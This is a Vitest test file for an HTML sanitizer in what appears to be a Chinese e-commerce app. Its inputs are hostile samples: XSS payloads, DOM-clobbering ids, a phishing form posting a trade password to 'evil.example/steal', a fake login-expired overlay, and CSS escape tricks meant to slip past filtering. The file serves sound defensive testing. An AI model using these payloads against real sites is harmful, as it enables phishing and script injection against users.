import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from '../sanitize';

const HOST = 'http://mall.example:8080';

/** The style attribute a block keeps, read back from the markup so that quotes need no escaping here. */
function styleKept(css: string): string | null {
  const block = document.createElement('div');
  block.setAttribute('style', css);
  block.textContent = 'x';
  const shown = document.createElement('template');
  shown.innerHTML = sanitizeHtml(block.outerHTML, HOST);
  return shown.content.firstElementChild?.getAttribute('style') ?? null;
}

describe('sanitizeHtml', () => {
  it.each([
    ['<img src=x onerror="window.__hit=1">', '<img src="x">'],
    ['<p>a<script>window.__hit=1</script>b</p>', '<p>ab</p>'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<div onclick="window.__hit=1">x</div>', '<div>x</div>'],
    ['<style>body{display:none}</style><p>x</p>', '<p>x</p>'],
    ['<iframe src="http://evil"></iframe>', ''],
  ])('strips what could run or restyle the app: %s', (dirty, clean) => {
    expect(sanitizeHtml(dirty, HOST)).toBe(clean);
  });

  it.each([
    // an element named like the runtime's global would make it look present
    ['<a id="orvRuntime" href="https://evil.example">x</a>', '<a href="https://evil.example" id="user-content-orvRuntime">x</a>'],
    ['<img name="orvRuntime" src="https://cdn.example/a.jpg">', '<img src="https://cdn.example/a.jpg" name="user-content-orvRuntime">'],
    // a form that asks for the trade password, and one that reloads the app when tapped; their text stays
    [
      '<form action="https://evil.example/steal" method="post"><p>支付验证</p><input type="password" placeholder="请输入交易密码"><button>确定</button></form>',
      '<p>支付验证</p>确定',
    ],
    ['<form><button>领取优惠券</button></form>', '领取优惠券'],
    ['<select name="x"><option>A</option></select><textarea>备注</textarea>', 'A备注'],
    // the fake sign-in notice over the whole screen: its text stays, lifted nowhere
    [
      '<div style="position: absolute; z-index: 99999; top: 0; left: 0; width: 100vw; height: 100vh"><p>登录已失效</p><a href="https://evil.example/">立即验证</a></div>',
      '<div style="top: 0; left: 0; width: 100vw; height: 100vh"><p>登录已失效</p><a href="https://evil.example/">立即验证</a></div>',
    ],
  ])('lets nothing pose as the app: %s', (dirty, clean) => {
    expect(sanitizeHtml(dirty, HOST)).toBe(clean);
  });

  // A block over the header and the tab bar, however it is spelt, keeps its other styles only.
  it.each([
    ['position: absolute; z-index: 99999; top: 0; width: 100vw; height: 100vh', 'top: 0; width: 100vw; height: 100vh'],
    ['position: fixed; z-index: 99999; bottom: 0', 'bottom: 0'],
    ['position: sticky; top: 0', 'top: 0'],
    ['position: -webkit-sticky; top: 0', 'top: 0'],
    ['position: relative; left: 4px', 'left: 4px'],
    ['color: red; position: absolute', 'color: red'],
    ['z-index: 1; color: red', 'color: red'],
    // important, case, spacing and comments
    ['position:fixed !important;color:red', 'color:red'],
    ['position: absolute!IMPORTANT; z-index: 9 ! important', null],
    ['POSITION: FIXED; Z-INDEX: 99999; color: red', 'color: red'],
    ['\n\tposition\t:\nabsolute\n', null],
    ['position:/**/fixed', null],
    ['position/**/: absolute; z-index/* x */: 9', null],
    ['/* note */position: absolute', null],
    // escapes in the name or the value
    ['posit\\69on: absolute', null],
    ['posit\\69 on: absolute', null],
    ['posit\\000069on: absolute', null],
    ['z\\-index: 9; color: red', 'color: red'],
    ['\\7a-index: 9', null],
    ['position: f\\69xed', null],
    // the later of two wins in the engine, so no later one may stay
    ['position: static; posit\\69on: fixed', 'position: static'],
    ['z-index: auto; Z-INDEX: 7', null],
    // indirect values, and the shorthand that resets position
    ['--p: fixed; position: var(--p)', '--p: fixed'],
    ['position: inherit', null],
    ['position: static static', null],
    ['position: "static"', null],
    ['all: inherit; color: red', 'color: red'],
    ['z-index: calc(1e9)', null],
  ])('drops what lifts a block out of the text: %s', (css, kept) => {
    expect(styleKept(css)).toBe(kept);
  });

  // Where engines could part on where a declaration ends, a smuggled one could follow: the whole style goes.
  it.each([
    'color: red; content: "x\n; position: fixed',
    "font-family: 'a",
    'background: url(a"b); position: fixed',
    'background: url(a b; position: fixed)',
    'width: calc(1px; position: fixed',
    'width: calc(1px)); position: fixed',
    'a:hover { position: fixed }; color: red',
    'color: red; @media x; position: fixed',
    'color: red /* position: fixed',
    'color red; position: fixed',
    'color: red\\',
  ])('drops a style it cannot read plainly: %s', (css) => {
    expect(styleKept(css)).toBeNull();
  });

  it.each([
    // what a semicolon inside a string, a url or a block hides is no declaration of its own
    ['content: "a; position: fixed"; color: red', 'content: "a; position: fixed"; color: red'],
    ['background: url(a;position:fixed)', 'background: url(a;position:fixed)'],
    ['background: image-set(url(a.png) 1x); color: red', 'background: image-set(url(a.png) 1x); color: red'],
    ['font-family: "微软雅黑", serif; text-indent: 2em; margin: 0 auto', 'font-family: "微软雅黑", serif; text-indent: 2em; margin: 0 auto'],
    ['color: #333; font-size: 14px; line-height: 1.5; background-color: rgba(0, 0, 0, .1)', 'color: #333; font-size: 14px; line-height: 1.5; background-color: rgba(0, 0, 0, .1)'],
    ['position: static; color: #333;', 'position: static; color: #333'],
    ['position: STATIC !important', 'position: STATIC !important'],
  ])('keeps the styles rich text is written with: %s', (css, kept) => {
    expect(styleKept(css)).toBe(kept);
  });

  it.each([
    // the widget decides where a link opens: a target of the markup's own is dropped
    ['<a href="https://evil.example/" target="_top">立即验证</a>', '<a href="https://evil.example/">立即验证</a>'],
    ['<a href="#/index" target="_blank">首页</a>', '<a href="#/index">首页</a>'],
    ['<a href=" JaVaScript:location=`https://evil.example`">x</a>', '<a>x</a>'],
    ['<a href="data:text/html,<p>x</p>">x</a>', '<a>x</a>'],
  ])('leaves a link nothing but its address: %s', (dirty, clean) => {
    expect(sanitizeHtml(dirty, HOST)).toBe(clean);
  });

  it('keeps ordinary markup and inline styles', () => {
    const html = '<p style="text-align: center"><b>面霜</b> 50ml</p><ul><li>保湿</li></ul>';
    expect(sanitizeHtml(html, HOST)).toBe(html);
  });

  it.each([
    ['/uploads/a.jpg', `${HOST}/uploads/a.jpg`],
    ['//cdn.example/a.jpg', '//cdn.example/a.jpg'],
    ['https://cdn.example/a.jpg', 'https://cdn.example/a.jpg'],
    ['uploads/a.jpg', 'uploads/a.jpg'],
  ])('picture %s is shown from %s', (src, shown) => {
    expect(sanitizeHtml(`<img src="${src}">`, HOST)).toBe(`<img src="${shown}">`);
  });

  it('a host given with a trailing slash does not double it', () => {
    expect(sanitizeHtml('<img src="/a.jpg">', `${HOST}/`)).toBe(`<img src="${HOST}/a.jpg">`);
  });
});
